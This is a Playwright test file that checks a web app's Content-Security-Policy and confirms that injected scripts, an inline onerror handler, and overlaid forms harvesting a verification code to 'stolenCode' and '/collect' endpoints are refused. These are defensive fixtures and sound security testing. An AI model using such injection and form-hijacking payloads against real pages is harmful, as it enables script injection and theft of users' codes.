// The built page's Content-Security-Policy: made from the build's settings, and refusing what
// the app never does itself. Every other journey fails on any violation (fixtures.ts).
import { AUTH_EMULATOR, DEV_SERVER, expect, recordedRequests, test } from './fixtures.ts';

test('the page carries the policy of its build settings', async ({ page }) => {
  await page.goto('/');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const directives = new Map((policy ?? '').split(';').map((part) => {
    const [name, ...sources] = part.trim().split(/\s+/);
    return [name, sources] as const;
  }));
  expect(directives.get('default-src')).toEqual(["'self'"]);
  expect(directives.get('script-src')).toEqual(["'self'"]);
  expect(directives.get('connect-src')).toEqual(expect.arrayContaining([DEV_SERVER, AUTH_EMULATOR]));
  expect(directives.get('img-src')).toEqual(expect.arrayContaining(['data:', 'blob:', DEV_SERVER]));
  expect(directives.get('frame-src')).toEqual([DEV_SERVER]);
  expect(directives.get('object-src')).toEqual(["'none'"]);
  expect(directives.get('base-uri')).toEqual(["'none'"]);
  expect(directives.get('form-action')).toEqual(["'none'"]);
});

test('an injected inline script and a script of another origin are refused and reported', async ({ page, cspViolations }) => {
  await page.goto('/');
  await expect(page.getByText('Skip', { exact: true })).toBeVisible();
  const ran = await page.evaluate(async () => {
    const w = window as unknown as { injected?: boolean };
    const inline = document.createElement('script');
    inline.textContent = 'window.injected = true;';
    document.head.append(inline);
    const foreign = document.createElement('script');
    foreign.src = 'http://localhost:9/evil.js';
    document.head.append(foreign);
    await new Promise((resolve) => setTimeout(resolve, 100));
    return w.injected === true;
  });
  expect(ran).toBe(false);
  await expect.poll(() => cspViolations.length).toBe(2);
  expect(cspViolations.join('\n')).toContain('script-src-elem refused inline');
  expect(cspViolations.join('\n')).toContain('script-src-elem refused http://localhost:9/evil.js');
  // Both were this test's own doing.
  cspViolations.length = 0;
});

test('an injected form posts what is typed into it nowhere, on this origin or another', async ({ page, cspViolations }) => {
  await page.goto('/');
  await expect(page.getByText('Skip', { exact: true })).toBeVisible();
  const sent: string[] = [];
  page.on('request', (request) => {
    if (request.method() === 'POST' || request.isNavigationRequest()) sent.push(`${request.method()} ${request.url()}`);
  });
  const targets = [`${DEV_SERVER}/api/v5/op/?op=stolenCode`, 'http://localhost:9/collect', '/collect'];
  // As markup would bring them: forms of their own with a code field, over the page. The last
  // one's button carries the target instead of its form.
  await page.evaluate((targets) => {
    for (const [index, action] of targets.entries()) {
      const form = document.createElement('form');
      form.method = 'post';
      form.id = `injected-${index}`;
      form.style.cssText = `position:fixed;top:${index * 60}px;left:0;right:0;z-index:100000;background:#fff;padding:8px`;
      const code = document.createElement('input');
      code.name = 'code';
      const send = document.createElement('button');
      send.textContent = 'Verify';
      if (index === targets.length - 1) send.formAction = action;
      else form.action = action;
      form.append(code, send);
      document.body.append(form);
    }
  }, targets);
  for (const index of targets.keys()) await page.locator(`#injected-${index} input`).fill('482913');
  // Submitted from script: Playwright's own actions would wait for ever on the navigation
  // the policy stops before it starts.
  for (const index of targets.keys()) {
    await page.evaluate((index) => {
      const form = document.getElementById(`injected-${index}`) as HTMLFormElement;
      form.requestSubmit(form.querySelector('button'));
    }, index);
    await expect.poll(() => cspViolations.filter((v) => v.startsWith('form-action')).length).toBe(index + 1);
  }
  expect(sent).toEqual([]);
  expect((await recordedRequests()).filter((r) => r.op === 'stolenCode' || r.path.includes('collect'))).toEqual([]);
  // Still the app, on its first page.
  const still = await page.evaluate(() => ({ path: location.pathname, skip: document.body.innerText.includes('Skip') }));
  expect(still).toEqual({ path: '/', skip: true });
  // The refusals were this test's own doing.
  cspViolations.length = 0;
});

test('an inline handler that reaches the page is refused and reported', async ({ page, cspViolations }) => {
  await page.goto('/');
  await expect(page.getByText('Skip', { exact: true })).toBeVisible();
  const ran = await page.evaluate(async () => {
    const w = window as unknown as { handled?: boolean };
    const box = document.createElement('div');
    box.innerHTML = '<img src="missing.png" onerror="window.handled = true">';
    document.body.append(box);
    await new Promise((resolve) => setTimeout(resolve, 300));
    box.remove();
    return w.handled === true;
  });
  expect(ran).toBe(false);
  await expect.poll(() => cspViolations.length).toBe(1);
  expect(cspViolations[0]).toContain('script-src-attr refused inline');
  cspViolations.length = 0;
});
